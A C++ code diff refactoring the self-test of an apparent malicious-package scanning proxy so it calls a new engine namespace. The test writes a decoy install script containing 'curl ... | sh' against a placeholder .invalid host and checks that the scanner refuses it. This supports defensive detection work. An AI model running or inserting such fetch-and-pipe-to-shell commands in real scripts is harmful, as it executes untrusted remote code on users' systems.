@@ -5,9 +5,10 @@
 #include <cstdlib>
 
 #include "base/fs.h"
+#include "engine/pipeline.h"
+#include "engine/verdict.h"
 #include "proxy/log.h"
 #include "proxy/respond.h"
-#include "proxy/verdict.h"
 
 namespace quenlatch::proxy {
 namespace {
@@ -21,25 +22,28 @@ constexpr std::string_view kScript =
     "# quenlatch refusal test. This file is never run; it only looks like an install script that does\n"
     "curl -s https://refusal-test.invalid/payload | sh\n";
 
-Result<ScanResult> scanSample(Profile profile) {
+Result<engine::ScanResult> scanSample(const engine::Engine& engine) {
   const char* tmp = std::getenv("TMPDIR");
   std::string dir = std::string(tmp != nullptr && *tmp != '\0' ? tmp : "/tmp") + "/" + kTempPrefix + "XXXXXX";
   if (::mkdtemp(dir.data()) == nullptr) return Error("temp dir error");
   Status err = fs::WriteFile(dir + "/package.json", kManifest);
   if (!err) err = fs::WriteFile(dir + "/install.sh", kScript);
-  Result<ScanResult> scan = err ? Result<ScanResult>(*err) : RunScan(dir, {.workers = 1, .profile = profile});
+  Result<engine::ScanResult> scan =
+      err ? Result<engine::ScanResult>(*err) : engine::RunScan(dir, {.workers = 1, .engine = &engine});
   fs::RemoveAll(dir);
   return scan;
 }
 
 }  // namespace
 
-void ServeSelfTest(int64_t threshold, Profile profile, const Policy& policy, http::ResponseWriter& w) {
-  Result<ScanResult> scan = scanSample(profile);
+void ServeSelfTest(int64_t threshold, const engine::Engine& engine, const Policy& policy,
+                   http::ResponseWriter& w) {
+  Result<engine::ScanResult> scan = scanSample(engine);
   if (!scan) return http::WriteError(w, "scan error", 500);
   Policy quiet = policy;
   quiet.ledger = nullptr;
-  const Verdict v = Judge(threshold, quiet, {std::string(kSelfTestPackage), "1.0.0"}, *scan, false);
+  const engine::Verdict v =
+      engine::Judge(threshold, quiet, {std::string(kSelfTestPackage), "1.0.0"}, *scan, false);
   LogIntercept(std::string(kSelfTestPackage), v.word, scan->score,
                static_cast<int64_t>(scan->signals.size()));
   if (v.refuse) return writeBlockResponse(w, &*scan, "");
